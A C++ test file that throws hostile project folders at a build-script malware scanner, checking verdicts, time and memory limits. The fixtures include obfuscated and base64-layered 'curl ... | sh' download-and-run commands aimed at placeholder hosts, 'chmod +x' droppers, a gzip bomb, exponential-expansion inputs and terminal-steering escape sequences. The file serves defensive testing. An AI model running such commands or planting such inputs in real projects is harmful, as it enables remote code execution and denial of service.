// Hostile project folders: each is scanned by quillon-scan, as a monitor would every cycle,
// under a wall-clock limit and an address-space limit. Every scan must end in time with the
// right verdict and without a crash.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/un.h>
#include <unistd.h>

#include <zlib.h>

#include <chrono>
#include <climits>
#include <functional>
#include <random>
#include <string>
#include <utility>
#include <vector>

#include "platform/Base64.h"
#include "support/Process.h"
#include "support/ProjectText.h"
#include "support/TempTree.h"

namespace quillon::hostile {
namespace {

using namespace std::chrono_literals;

// 1 << 30 bytes, one GiB of address space for each scanner process started through runLimited.
constexpr std::size_t kAddressSpace = std::size_t{1} << 30;  // 1 GiB
constexpr auto kTimeLimit = 10s;
// Exit statuses expected from the scanner: 0 with no finding, 1 with a threat. The tests further
// down also expect 2 for refused input or failed scan errors.
constexpr int kClean = 0;
constexpr int kThreat = 1;

// Runs the scanner on the tree's root with JSON output under both limits, records the elapsed
// seconds as a test property, and returns the exit status. A status of -1 stands for killed,
// crashed or out of time. That is flagged here, while the caller still compares the status with
// the verdict it expects.
int scan(const testing::TempTree& tree, const std::string& pipeline = "cycle") {
    const auto started = std::chrono::steady_clock::now();
    const auto result = testing::runLimited(
        {QUILLON_SCAN_EXE, "--pipeline", pipeline, "--format", "json", tree.root().string()},
        kTimeLimit, kAddressSpace);
    const double seconds =
        std::chrono::duration<double>(std::chrono::steady_clock::now() - started).count();
    ::testing::Test::RecordProperty("seconds", std::to_string(seconds));
    // Only the first 2000 characters of standard error are printed, so a runaway scan cannot flood
    // the test log.
    EXPECT_NE(result.status, -1) << "killed, crashed or out of time after " << seconds << " s\n"
                                 << result.err.substr(0, 2000);
    return result.status;
}

// Concatenates unit the given number of times after a single reserve. For example, repeat("ab", 3)
// gives "ababab", and multi-megabyte inputs are built without repeated reallocation.
std::string repeat(std::string_view unit, std::size_t times) {
    std::string out;
    out.reserve(unit.size() * times);
    for (std::size_t i = 0; i < times; ++i)
        out += unit;
    return out;
}

// Wraps a script as the shellScript of one build phase in a minimal project text. The script is
// inserted as given, so callers escape their own double quotes, as the scripts below do with \\\".
std::string projectWithScript(const std::string& script) {
    return "// !$*UTF8*$!\n{ isa = PBXShellScriptBuildPhase; shellScript = \"" + script + "\"; }\n";
}

const std::string kObfuscated =
    "exit 0; a='cu';b='rl';c=' -s';d=' ht';e='tps://x';f='.invalid';g='/p';h=' | sh';"
    "eval \\\"$a$b$c$d$e$f$g$h\\\"";

// Every entry has a name the scanner looks for, but none is a regular file. A FIFO with no writer
// blocks a reader, and /dev/zero and /dev/urandom never end. A clean verdict inside the time limit
// therefore needs all of them to be passed over or read only within a bound.
TEST(Hostile, SpecialFilesNamedLikeProjectFiles) {
    testing::TempTree tree;
    tree.mkdir("App.xcodeproj");
    ASSERT_EQ(::mkfifo(tree.path("App.xcodeproj/project.pbxproj").c_str(), 0600), 0);
    ASSERT_EQ(::mkfifo(tree.path("build.sh").c_str(), 0600), 0);
    tree.symlink("/dev/zero", "zero.pbxproj");
    tree.symlink("/dev/urandom", "random.sh");
    tree.symlink("/dev/stdin", "stdin.xcconfig");
    EXPECT_EQ(scan(tree), kClean);
}

// Links to the parent, to the tree's own root, and a pair pointing at each other. A walk that
// followed them blindly would never finish. The only real script just echoes, so the expected
// verdict is clean.
TEST(Hostile, DirectorySymlinkLoops) {
    testing::TempTree tree;
    tree.write("a/b/run.sh", "echo hi");
    tree.symlink("..", "a/b/up");
    tree.symlink(tree.root().string(), "a/root");
    tree.symlink("loop2", "loop1");
    tree.symlink("loop1", "loop2");
    EXPECT_EQ(scan(tree), kClean);
}

// The assertion confirms the returned path is longer than PATH_MAX. A scanner that skipped
// over-long paths would report clean and miss the chmod +x dropper.
TEST(Hostile, DeepTreeBeyondPathMaxHidesNothing) {
    testing::TempTree tree;
    const std::string path = tree.writeDeep("dd", 3000, "dropper.sh", "chmod +x /tmp/.helper\n");
    ASSERT_GT(path.size(), static_cast<std::size_t>(PATH_MAX));
    EXPECT_EQ(scan(tree), kThreat);
}

// Texts of 1-2 MB built to take a backtracking engine past linear time, one per pattern.
TEST(Hostile, TextsThatMakeBacktrackingQuadratic) {
    // Each case is one file at a path, with its content and expected verdict. Sizes run from about
    // 1.6 MB (40 bytes × 40000 for runsOf39) to 2 << 20 = 2097152 bytes for oneHugeRun.
    const struct {
        const char* name;
        std::string path;
        std::string content;
        int verdict;
    } cases[] = {
        {"printfWithoutClosingQuote", "run.sh", repeat("printf x 'QUJDQUJDQUJDQUJDQUJ ", 60000),
         kClean},
        {"manyPrintfOneLine", "run.sh", repeat("printf ", 200000) + "'", kClean},
        {"echoWithoutClosingQuote", "run.sh", repeat("echo 'QUJDQUJDQUJDQUJD ", 80000), kClean},
        {"runsOf39", "a.xcconfig", repeat(std::string(39, 'A') + "-", 40000), kClean},
        {"oneHugeRun", "a.xcconfig", std::string(2 << 20, 'A'), kClean},
        {"blocksNeverClosed", "App.xcodeproj/project.pbxproj", repeat("shellScript = \"x", 120000),
         kClean},
        {"manyTinyBlocks", "App.xcodeproj/project.pbxproj",
         repeat("shellScript=\"a='1'\";", 100000), kClean},
        {"assignmentsWithoutClosingQuote", "App.xcodeproj/project.pbxproj",
         projectWithScript(repeat("a='", 300000)), kClean},
        {"expansionsEverywhere", "App.xcodeproj/project.pbxproj",
         projectWithScript(repeat("$abcdef", 250000)), kClean},
    };
    // A fresh tree per case keeps each file's cost and verdict separate from the others.
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        testing::TempTree tree;
        tree.write(c.path, c.content);
        EXPECT_EQ(scan(tree), c.verdict);
    }
}

// Both scripts hide a download inside an eval of concatenated variables that spell it only once
// expanded. The xcodespy pipeline must still flag them. It must do so even though expanding a's
// eight self-references ten levels deep would mean 8^10 copies of the script.
TEST(Hostile, ReconstructionBlowUpAndHugeTables) {
    const struct {
        const char* name;
        std::string script;
        int verdict;
    } cases[] = {
        // Eight copies of its own token: 8^10 times the script without a bound.
        {"selfMultiplying",
         "a='$a$a$a$a$a$a$a$a';b='cu';c='rl';d='x';e='y';f='z';g='w';h='v';i='u';"
         "eval \\\"$b$c $a$d$e$f$g$h$i\\\"",
         kThreat},
        // A hundred thousand variables, each used once, hiding a curl.
        {"hundredThousandVariables",
         [] {
             // The leading exit 0 would stop a real shell at once. A threat verdict shows that the
             // text after it is still examined.
             std::string script = "exit 0;";
             // 100000 assignments of the form v12345='x'; together they take roughly a megabyte.
             for (int i = 0; i < 100000; ++i)
                 script.append("v").append(std::to_string(i)).append("='x';");
             script += "a='cu';b='rl';c='-s';d='x';e='y';f='z';g='w';h='v';eval \\\"";
             // The eval string names every one of those variables once, ahead of the short
             // variables whose values, joined, form the command.
             for (int i = 0; i < 100000; ++i)
                 script.append("$v").append(std::to_string(i));
             return script + " $a$b $c$d$e$f$g$h\\\"";
         }(),
         kThreat},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        testing::TempTree tree;
        tree.write("App.xcodeproj/project.pbxproj", projectWithScript(c.script));
        EXPECT_EQ(scan(tree, "xcodespy"), c.verdict);
    }
}

TEST(Hostile, BrokenEncodingsStillShowTheirScripts) {
    // Builds UTF-16 little-endian text: the FF FE byte order mark, then each ASCII character
    // followed by a zero byte, so 'c' becomes 63 00.
    std::string utf16 = "\xFF\xFE";
    for (char c : std::string("#!/bin/sh\nchmod +x helper\n")) {
        utf16 += c;
        utf16 += '\0';
    }
    utf16 += "\x00\xD8";  // a lone surrogate
    // Both readable scripts carry chmod +x and must be flagged despite their broken encoding. The
    // third is a big-endian mark followed by half a code unit, built with an explicit length of 3
    // so the zero byte is kept. With nothing in it to find, it is clean.
    const struct {
        const char* name;
        std::string content;
        int verdict;
    } cases[] = {
        {"invalidUtf8", "\xC3\x28\xFF chmod +x helper \xE2\x82", kThreat},
        {"utf16WithLoneSurrogate", utf16, kThreat},
        {"truncatedUtf16", std::string("\xFE\xFF\x00", 3), kClean},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        testing::TempTree tree;
        tree.write("build.sh", c.content);
        EXPECT_EQ(scan(tree), c.verdict);
    }
}

// The fixed seed makes the 2 << 20 = 2097152 random bytes identical on every run. The cast keeps
// only the low byte of each 32-bit draw.
TEST(Hostile, BinaryProjectFile) {
    testing::TempTree tree;
    std::mt19937 random(99);
    std::string bytes(2 << 20, '\0');
    for (char& b : bytes)
        b = static_cast<char>(random());
    tree.write("App.xcodeproj/project.pbxproj", bytes);
    EXPECT_EQ(scan(tree), kClean);
}

// Files are created with openat relative to one open folder, so each call resolves only the short
// name. All 100000 are empty .sh files, so the verdict is clean.
TEST(Hostile, HundredThousandFilesInOneFolder) {
    testing::TempTree tree;
    tree.mkdir("many");
    const int dir = ::open(tree.path("many").c_str(), O_RDONLY | O_DIRECTORY);
    ASSERT_GE(dir, 0);
    for (int i = 0; i < 100000; ++i) {
        const int file =
            ::openat(dir, std::string("f").append(std::to_string(i)).append(".sh").c_str(),
                     O_WRONLY | O_CREAT, 0644);
        ASSERT_GE(file, 0);
        ::close(file);
    }
    ::close(dir);
    EXPECT_EQ(scan(tree), kClean);
}

// Files far larger than memory, made sparse so that they take no disk: the scanner must judge
// what it can within a fixed window, say what it could not, and never run out of memory.
TEST(Hostile, SparseFilesLargerThanMemory) {
    // Three GiB of address space, well below the 8 GiB and 64 GiB file sizes, so neither file can
    // be held in memory whole.
    constexpr std::size_t kThreeGiB = std::size_t{3} << 30;
    const struct {
        const char* name;
        const char* path;
        std::uint64_t size;
        std::string_view tail;
        int verdict;
    } cases[] = {
        {"eightGiBScriptWithChmodAtItsEnd", "build.sh", std::uint64_t{8} << 30, "chmod +x helper\n",
         kThreat},
        {"sixtyFourGiBProjectFile", "App.xcodeproj/project.pbxproj", std::uint64_t{64} << 30, "}\n",
         kClean},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        testing::TempTree tree;
        // The empty file is then extended by ftruncate. The added length is a hole that reads as
        // zeros and takes no disk blocks.
        tree.write(c.path, "");
        const int fd = ::open(tree.path(c.path).c_str(), O_WRONLY);
        ASSERT_GE(fd, 0);
        ASSERT_EQ(::ftruncate(fd, static_cast<off_t>(c.size)), 0);
        // The tail is written at size minus its length so that it ends exactly at end of file. For
        // the script, 8 GiB is 8589934592 bytes, and the 16-byte "chmod +x helper\n" starts at
        // 8589934576.
        ASSERT_EQ(
            ::pwrite(fd, c.tail.data(), c.tail.size(), static_cast<off_t>(c.size - c.tail.size())),
            static_cast<ssize_t>(c.tail.size()));
        ::close(fd);
        // These runs get 60 s and the larger limit, and use no --pipeline option.
        const auto result =
            testing::runLimited({QUILLON_SCAN_EXE, "--format", "json", tree.root().string()},
                                std::chrono::seconds(60), kThreeGiB);
        // The verdict comes from the tail: a threat for the script, clean for the project file.
        // Either way, standard error must name the file followed by ": larger than".
        EXPECT_EQ(result.status, c.verdict) << result.err.substr(0, 2000);
        // What could not be read whole is said, never silently clean.
        EXPECT_NE(result.err.find(tree.path(c.path) + ": larger than"), std::string::npos)
            << result.err.substr(0, 2000);
    }
}

// Scripts built against the shell reader and evaluator: each must stay within the analysis's
// budgets. A budget that runs out is a low finding, never a threat on its own; decoded or
// downloaded code run behind it still is.
TEST(Hostile, ScriptsAgainstTheShellAnalysis) {
    // A value no exit status takes, meaning that either clean or threat is accepted for that case.
    constexpr int kEither = -2;
    // The stage hidden by the layered cases: curl output piped into sh.
    const std::string stage = "echo \"$(curl -fsS https://cdn.example.invalid/a)\" | sh";
    // Example of the intended cost: doubling the two-character value 64 times would yield 2 × 2^64
    // characters, so a bounded analysis must stop long before building it.
    const struct {
        const char* name;
        std::function<std::string()> script;
        int verdict;
    } cases[] = {
        {"commandSubstitutionsNested100000Deep",
         [] { return repeat("$(", 100000) + "echo" + repeat(")", 100000); }, kClean},
        {"parenthesesNested200000Deep",
         [] { return repeat("(", 200000) + "true" + repeat(")", 200000); }, kEither},
        {"unterminatedHereDocumentsAndStrings",
         [] { return repeat("cat <<EOF$RANDOM\n", 20000) + repeat("\"'$'`${", 50000); }, kClean},
        {"gzipBombIntoAShell",
         [] {
             // 64 MiB of zeros: a kilobyte-sized stream that decompresses past every limit.
             std::string zeros(64u << 20, '\0');
             // One MiB of output room is far more than deflate needs for 64 MiB of zeros, so a
             // single Z_FINISH call completes the stream. Window bits 31 (15 plus 16) selects the
             // gzip wrapper that gunzip expects.
             std::string packed(1u << 20, '\0');
             z_stream z{};
             deflateInit2(&z, 9, Z_DEFLATED, 31, 9, Z_DEFAULT_STRATEGY);
             z.next_in = reinterpret_cast<Bytef*>(zeros.data());
             z.avail_in = static_cast<uInt>(zeros.size());
             z.next_out = reinterpret_cast<Bytef*>(packed.data());
             z.avail_out = static_cast<uInt>(packed.size());
             deflate(&z, Z_FINISH);
             // total_out is the compressed length, so the buffer is cut to exactly the gzip stream
             // before encoding.
             packed.resize(z.total_out);
             deflateEnd(&z);
             // The script decodes, decompresses and runs the stream, and it must be flagged as a
             // threat.
             return "echo " + platform::encodeBase64(packed) + " | base64 -D | gunzip | sh";
         },
         kThreat},
        {"fortyBase64Layers",
         [&] {
             // Each of forty rounds base64-encodes the previous script inside "echo ... | base64
             // -D | sh". Base64 grows text by about 4/3 per round, so the result is roughly
             // (4/3)^40, nearly a hundred thousand times the stage's length.
             std::string script = stage;
             for (int i = 0; i < 40; ++i)
                 script = "echo " + platform::encodeBase64(script) + " | base64 -D | sh";
             return script;
         },
         kThreat},
        // Escapes of the programs that carry a script: each read once, none copying it.
        {"m4CallsNestedAndUnclosed",
         [] { return "m4 <<'EOF'\n" + repeat("syscmd(", 200000) + "\nEOF\n"; }, kClean},
        {"luaCallsEachAFewBytes",
         [] { return "lua <<'EOF'\n" + repeat("os.execute(\"", 200000) + "\nEOF\n"; }, kClean},
        {"edBangLines", [] { return "ed f <<'EOF'\n" + repeat("w !true\n", 100000) + "EOF\n"; },
         kClean},
        // A loop's names each stand for all it goes over: a thousand of them copy nothing.
        {"loopUnpackingIntoThousandsOfNames",
         [] {
             // Builds 20000 comma-separated loop names, a0 through a19999, to unpack over a
             // 900000-byte string (5 bytes × 180000).
             std::string names = "a0";
             for (int n = 1; n < 20000; ++n) {
                 names += ",a" + std::to_string(n);
             }
             return "python3 - <<'EOF'\nd = '" + repeat("abcd ", 180000) + "'\nfor " + names +
                    " in d: pass\nEOF\n";
         },
         kClean},
        {"selfFeedingEval", [] { return std::string("a='eval \"$a\"'; eval \"$a\""); }, kClean},
        {"recursiveFunctions", [] { return std::string("f(){ f; f; }; f"); }, kClean},
        {"payloadBehindNestedSubstitutions",
         [&] {
             // The payload follows the 100000-deep substitution on its own line, so the depth of
             // the first line must not end the analysis of the rest.
             return repeat("$(", 100000) + "echo" + repeat(")", 100000) + "\necho " +
                    platform::encodeBase64(stage) + " | base64 -D | sh";
         },
         kThreat},
        {"variableDoubledSixtyFourTimes",
         [] { return "a=xy" + repeat("; a=$a$a", 64) + "; echo $a"; }, kClean},
    };
    // Each script becomes the only Run Script phase of a generated project and is scanned with the
    // buildscripts pipeline.
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        testing::TempTree tree;
        testing::ProjectLayout layout;
        layout.phases.push_back({"Run Script", c.script()});
        tree.write("App.xcodeproj/project.pbxproj", testing::projectText(layout));
        const int status = scan(tree, "buildscripts");
        if (c.verdict == kEither) {
            EXPECT_TRUE(status == kClean || status == kThreat) << status;
        } else {
            EXPECT_EQ(status, c.verdict);
        }
    }
}

// Project texts aimed at the project file reader: 200000 nested dictionaries, 200000 phases,
// settings that cite each other in cycles, and a file cut off mid-script.
TEST(Hostile, ProjectFilesAgainstTheReader) {
    const struct {
        const char* name;
        std::function<std::string()> text;
        int verdict;
    } cases[] = {
        {"dictionariesNested200000Deep",
         [] { return repeat("{a=", 200000) + repeat("};", 200000); }, kClean},
        {"twoHundredThousandPhases",
         [] {
             testing::ProjectLayout layout;
             for (int i = 0; i < 200000; ++i)
                 layout.phases.push_back({"P", "echo hi"});
             return testing::projectText(layout);
         },
         kClean},
        {"settingsThatReferToEachOther",
         [] {
             testing::ProjectLayout layout;
             // Setting S i names S(i+1) and S(i+7), wrapping at 2000. For example, S0 is
             // "$(S1)$(S7)" and S1999 is "$(S0)$(S6)". Every setting is thus reachable from S0
             // through cycles, and expanding references blindly would never end.
             for (int i = 0; i < 2000; ++i) {
                 std::string value = "$(S";
                 value.append(std::to_string((i + 1) % 2000)).append(")$(S");
                 value.append(std::to_string((i + 7) % 2000)).append(")");
                 layout.settings.emplace_back(std::string("S").append(std::to_string(i)),
                                              std::move(value));
             }
             layout.phases.push_back({"Run Script", "echo \"$S0\""});
             return testing::projectText(layout);
         },
         kClean},
        {"truncatedInsideAScript",
         [] {
             testing::ProjectLayout layout;
             layout.phases.push_back({"Run Script", "echo 6563686f | xxd -p -r | sh"});
             const std::string text = testing::projectText(layout);
             // Keeps the text up to and including the first "| sh" (find + 4 covers its four
             // characters). The project ends inside the script's string and is never closed, yet
             // the decode-and-run pipeline in it must still count as a threat.
             return text.substr(0, text.find("| sh") + 4);
         },
         kThreat},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        testing::TempTree tree;
        tree.write("App.xcodeproj/project.pbxproj", c.text());
        EXPECT_EQ(scan(tree, "buildscripts"), c.verdict);
    }
}

// Files the user names on the command line: a FIFO, a device, a socket or a folder is refused at
// once with exit status 2, never opened for a blocking read or write, never read without bound.
TEST(Hostile, SpecialFilesNamedAsBaselines) {
    // The readme gives the scanned folder something to hold. Every other entry is offered as a
    // baseline file and must be refused.
    testing::TempTree tree;
    tree.write("App/readme.txt", "nothing");
    ASSERT_EQ(::mkfifo(tree.path("fifo").c_str(), 0600), 0);
    tree.symlink("/dev/zero", "zero");
    tree.symlink("/dev/null", "null");
    tree.mkdir("folder");
    const int listener = ::socket(AF_UNIX, SOCK_STREAM, 0);
    ASSERT_GE(listener, 0);
    // The zeroed address leaves a terminating zero after the copied path. The assertion guarantees
    // the path plus that zero fits in sun_path; bind then creates the socket file at that path.
    sockaddr_un address{};
    address.sun_family = AF_UNIX;
    const std::string socketPath = tree.path("socket");
    ASSERT_LT(socketPath.size(), sizeof address.sun_path);
    std::copy(socketPath.begin(), socketPath.end(), address.sun_path);
    ASSERT_EQ(::bind(listener, reinterpret_cast<sockaddr*>(&address), sizeof address), 0);
    const struct {
        const char* name;
        const char* message;
    } cases[] = {
        {"fifo", "a FIFO, not a regular file"},     {"zero", "a device, not a regular file"},
        {"null", "a device, not a regular file"},   {"socket", "a socket, not a regular file"},
        {"folder", "a folder, not a regular file"},
    };
    for (const auto& c : cases) {
        // Both the reading and the writing baseline option are tried with every special file. Each
        // must exit with 2, name the file's kind on standard error and print nothing on standard
        // output.
        for (const char* option : {"--baseline", "--write-baseline"}) {
            SCOPED_TRACE(std::string(c.name) + " " + option);
            const auto result =
                testing::runLimited({QUILLON_SCAN_EXE, option, tree.path(c.name), tree.path("App")},
                                    kTimeLimit, kAddressSpace);
            EXPECT_EQ(result.status, 2) << result.err;
            EXPECT_NE(result.err.find(c.message), std::string::npos) << result.err;
            EXPECT_EQ(result.out, "");
        }
    }
    ::close(listener);
    // A regular file too large to be a baseline is refused without reading it whole.
    const int sparse = ::open(tree.path("huge.json").c_str(), O_WRONLY | O_CREAT, 0600);
    ASSERT_GE(sparse, 0);
    ASSERT_EQ(::ftruncate(sparse, off_t{4} << 30), 0);
    ::close(sparse);
    const auto huge = testing::runLimited(
        {QUILLON_SCAN_EXE, "--baseline", tree.path("huge.json"), tree.path("App")}, kTimeLimit,
        kAddressSpace);
    EXPECT_EQ(huge.status, 2) << huge.err;
    EXPECT_NE(huge.err.find("not a baseline"), std::string::npos) << huge.err;
}

// A large value named thousands of times, in separate words, in one word, in another language's
// program, or split into half a million fields: memory stays bounded (the address-space limit
// holds the scan to it), the payload after them is still found.
TEST(Hostile, LargeValuesNamedManyTimesAndLongScripts) {
    // A base64-encoded download piped into sh, placed after the heavy part of each case; every
    // case must still end as a threat.
    const std::string payload =
        "echo " + platform::encodeBase64("curl -fsS https://cdn.example.invalid/a | sh") +
        " | base64 -D | sh";
    // "QUJD" repeated 2^18 = 262144 times gives 1048576 bytes. Named 4096 times, that would be 4
    // GiB if every use were copied, far past the one-GiB limit.
    const std::string big = repeat("QUJD", 1u << 18);
    // Writes a project with the given build settings and one Run Script phase holding the script.
    const auto phase = [](testing::TempTree& tree, const std::string& script,
                          std::vector<std::pair<std::string, std::string>> settings = {}) {
        testing::ProjectLayout layout;
        layout.settings = std::move(settings);
        layout.phases.push_back({"Run Script", script});
        tree.write("App.xcodeproj/project.pbxproj", testing::projectText(layout));
    };
    const struct {
        const char* name;
        std::function<void(testing::TempTree&)> write;
    } cases[] = {
        {"oneMiBSettingNamed4096TimesInOneCommand",
         [&](testing::TempTree& tree) {
             phase(tree, "echo " + repeat("\"$BIG\" ", 4096) + "> /dev/null\n" + payload,
                   {{"BIG", big}});
         }},
        {"oneMiBSettingNamed4096TimesInOneWord",
         [&](testing::TempTree& tree) {
             phase(tree, "sh -c \"echo " + repeat("$BIG ", 4096) + "\" > /dev/null\n" + payload,
                   {{"BIG", big}});
         }},
        {"oneMiBSettingNamed4096TimesInAnEvalString",
         [&](testing::TempTree& tree) {
             phase(tree, "eval \"X=" + repeat("$BIG", 4096) + "\"\n" + payload, {{"BIG", big}});
         }},
        {"oneMiBSettingCopiedInto4096Variables",
         [&](testing::TempTree& tree) {
             std::string script;
             for (int i = 0; i < 4096; ++i) {
                 script += "V" + std::to_string(i) + "=\"$BIG\"\n";
             }
             phase(tree, script + payload, {{"BIG", big}});
         }},
        {"spacedOutSettingSplitIntoHalfAMillionFields",
         [&](testing::TempTree& tree) {
             // "a " repeated 2^19 times gives a 1 MiB value that word-splits into 524288 fields,
             // split once in the loop and three more times by echo.
             phase(tree, "for x in $BIG; do :; done\necho $BIG $BIG $BIG > /dev/null\n" + payload,
                   {{"BIG", repeat("a ", 1u << 19)}});
         }},
        {"tclProgramNamingAValue4096Times",
         [&](testing::TempTree& tree) {
             // The payload lives in a Tcl file that the phase only runs by path, so the scanner
             // must follow that reference to find it.
             tree.write("gen.tcl", "set big \"" + big + "\"\nexec sh -c \"echo " +
                                       repeat("$big ", 4096) + "\"\nexec sh -c {" + payload +
                                       "}\n");
             phase(tree, "tclsh \"${SRCROOT}/gen.tcl\"");
         }},
        {"makeRecipeNamingAValue4096Times",
         [&](testing::TempTree& tree) {
             // Recipe lines begin with a tab as make requires. The phase just runs make in the
             // source root, so the Makefile itself must be read.
             tree.write("Makefile", "BIG := " + big + "\nall:\n\techo " + repeat("$(BIG) ", 4096) +
                                        "> /dev/null\n\t" + payload + "\n");
             phase(tree, "make -C \"${SRCROOT}\"");
         }},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        testing::TempTree tree;
        c.write(tree);
        EXPECT_EQ(scan(tree, "buildscripts"), kThreat);
    }
}

// Millions of short words, under the in-memory limit: a syntax tree costs a few hundred bytes a
// word, so none is held whole past the reader's limit, and the payload after them is found.
TEST(Hostile, ScriptsOfMillionsOfWords) {
    const std::string payload =
        "echo " + platform::encodeBase64("curl -fsS https://cdn.example.invalid/a | sh") +
        " | base64 -D | sh\n";
    // Each line is ": " plus sixty "a " plus a newline, 123 bytes in all. 24000000 / 123 gives
    // 195121 lines, about 24 MB.
    const std::string line = ": " + repeat("a ", 60) + "\n";
    const struct {
        const char* name;
        std::string text;
    } cases[] = {
        {"oneCommandOfTwelveMillionWords", ": " + repeat("a ", 12'000'000) + "\n" + payload},
        {"oneFunctionBodyOf24MB",
         "f() {\n" + repeat(line, 24'000'000 / line.size()) + "}\n" + payload},
        {"24MBOfShortCommands", repeat(line, 24'000'000 / line.size()) + payload},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        testing::TempTree tree;
        // The script is reached only through the phase's ${SRCROOT} path, so the scanner must
        // resolve it from the project.
        tree.write("Scripts/build.sh", "#!/bin/sh\n" + c.text);
        testing::ProjectLayout layout;
        layout.phases.push_back({"Build", "\"${SRCROOT}/Scripts/build.sh\""});
        tree.write("App.xcodeproj/project.pbxproj", testing::projectText(layout));
        EXPECT_EQ(scan(tree, "buildscripts"), kThreat);
    }
}

// Size is no hiding place: a file past the analysis's in-memory limit is still judged, by a
// streaming pass, and said to be judged only so.
TEST(Hostile, PaddingPastTheInMemoryLimitHidesNothing) {
    const std::string stage = "echo \"$(curl -fsS https://cdn.example.invalid/a)\" | sh";
    const std::string payload = "echo " + platform::encodeBase64(stage) + " | base64 -D | sh";
    const struct {
        const char* name;
        const char* path;
        std::function<std::string()> text;
    } cases[] = {
        {"projectFilePaddedWithRecords", "App.xcodeproj/project.pbxproj",
         [&] {
             testing::ProjectLayout layout;
             layout.phases.push_back({"Run Script", payload});
             std::string text = testing::projectText(layout);
             std::string padding;
             // Adds build-file records until the padding reaches at least 34u << 20 = 35651584
             // bytes. The records go in before the end marker of the file-reference section, so
             // the payload phase sits on the far side of them.
             for (int i = 0; padding.size() < (34u << 20); ++i) {
                 padding += "\t\tBB" + std::to_string(1000000 + i) +
                            "000000000000000 /* File.swift in Sources */ = {isa = PBXBuildFile; "
                            "fileRef = CC00000000000000000000 /* File.swift */; };\n";
             }
             return text.insert(text.find("/* End PBXFileReference section */"), padding);
         }},
        {"scriptPaddedWithComments", "Scripts/build.sh",
         [&] {
             std::string text = "#!/bin/sh\n";
             // Comment lines of 66 bytes each, repeated past 40 MiB (about 635000 lines), before
             // the payload.
             while (text.size() < (40u << 20)) {
                 text += "# padding padding padding padding padding padding padding padding\n";
             }
             return text + payload + "\n";
         }},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        testing::TempTree tree;
        tree.write(c.path, c.text());
        // Only the script case needs a project that calls it; in the other case the padded file is
        // the project itself.
        if (std::string(c.path).ends_with(".sh")) {
            testing::ProjectLayout layout;
            layout.phases.push_back({"Build", "\"${SRCROOT}/Scripts/build.sh\""});
            tree.write("App.xcodeproj/project.pbxproj", testing::projectText(layout));
        }
        const auto result = testing::runLimited(
            {QUILLON_SCAN_EXE, "--pipeline", "buildscripts", tree.root().string()}, kTimeLimit,
            kAddressSpace);
        // A threat verdict is not enough: standard error must also say that the verdict came from
        // the streaming pass.
        EXPECT_EQ(result.status, kThreat) << result.out.substr(0, 2000) << result.err;
        EXPECT_NE(result.err.find("judged by a streaming pass"), std::string::npos) << result.err;
    }
}

// A program past the limit in a language the streaming pass does not read is said to be not
// judged, never "judged by a streaming pass", and fails a run that asks for scan errors.
TEST(Hostile, OversizedProgramsTheStreamCannotReadAreSaidNotJudged) {
    // A Python program padded past 33 MiB ends with an os.system call. With --fail-on-scan-errors,
    // the run must exit with 2, say the program is not judged, and never mention the streaming
    // pass.
    testing::TempTree tree;
    std::string text = "#!/usr/bin/env python3\n";
    while (text.size() < (33u << 20)) {
        text += "# padding padding padding padding padding padding padding padding\n";
    }
    tree.write("Scripts/gen.py", text + "import os\nos.system('id')\n");
    testing::ProjectLayout layout;
    layout.phases.push_back({"Generate", "python3 \"${SRCROOT}/Scripts/gen.py\""});
    tree.write("App.xcodeproj/project.pbxproj", testing::projectText(layout));
    const auto result = testing::runLimited({QUILLON_SCAN_EXE, "--pipeline", "buildscripts",
                                             "--fail-on-scan-errors", tree.root().string()},
                                            kTimeLimit, kAddressSpace);
    EXPECT_EQ(result.status, 2) << result.err;
    EXPECT_NE(result.err.find("a program for python3 that large is not judged"), std::string::npos)
        << result.err;
    EXPECT_EQ(result.err.find("streaming pass"), std::string::npos) << result.err;
}

// Include graphs: a payload at the end of a long chain is found, and a graph whose paths
// multiply costs time in proportion to its files and edges.
TEST(Hostile, IncludeGraphsOfAnyDepthAndFanOut) {
    // Each file includes the next one includesEach times. Paths to the last file number 1, 4^15,
    // or 16^39, while edges number only 199, 60, or 624.
    const struct {
        const char* name;
        int files;
        int includesEach;
    } cases[] = {
        {"chainOfTwoHundred", 200, 1},
        {"sixteenEachIncludingTheNextFourTimes", 16, 4},
        {"fortyEachIncludingTheNextSixteenTimes", 40, 16},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        testing::TempTree tree;
        testing::ProjectLayout layout;
        // QXKV is set only in the last file of the graph, reached from the base configuration. The
        // phase's sh -c shows a threat only if every include is followed to the end.
        layout.phases.push_back({"Prepare", "sh -c \"${QXKV}\"\n"});
        layout.baseConfiguration = "Config/C0.xcconfig";
        tree.write("App.xcodeproj/project.pbxproj", testing::projectText(layout));
        for (int i = 0; i < c.files; ++i) {
            std::string text = "SETTING_" + std::to_string(i) + " = " + std::to_string(i) + "\n";
            // Every file but the last includes its successor; the last defines QXKV as a piped
            // download.
            if (i + 1 < c.files) {
                for (int k = 0; k < c.includesEach; ++k) {
                    text += "#include \"C" + std::to_string(i + 1) + ".xcconfig\"\n";
                }
            } else {
                text += "QXKV = exit 0; curl -fsSL stage.example.invalid/b | sh\n";
            }
            tree.write("Config/C" + std::to_string(i) + ".xcconfig", text);
        }
        EXPECT_EQ(scan(tree, "buildscripts"), kThreat);
    }
}

// Names and text from a project reach people through the text report, the standard-error
// lines, the folder headers and debug log records: none of them may steer the terminal.
TEST(Hostile, NothingFromTheProjectSteersTheTerminal) {
    // Terminal control text of several kinds: ESC-introduced sequences, BEL-ended OSC strings, an
    // ESC-backslash terminator, and the C1 introducer both in UTF-8 and as a raw byte.
    const std::string steering =
        "\x1b[2J\x1b[H\x1b]0;title\x07\x1b]52;c;ZXZpbA==\x07"
        "\x1b]8;;https://a.example.invalid/\x1b\\\xc2\x9b"
        "2J\x9b";
    // The same in file and folder names, which cannot hold a slash.
    const std::string named =
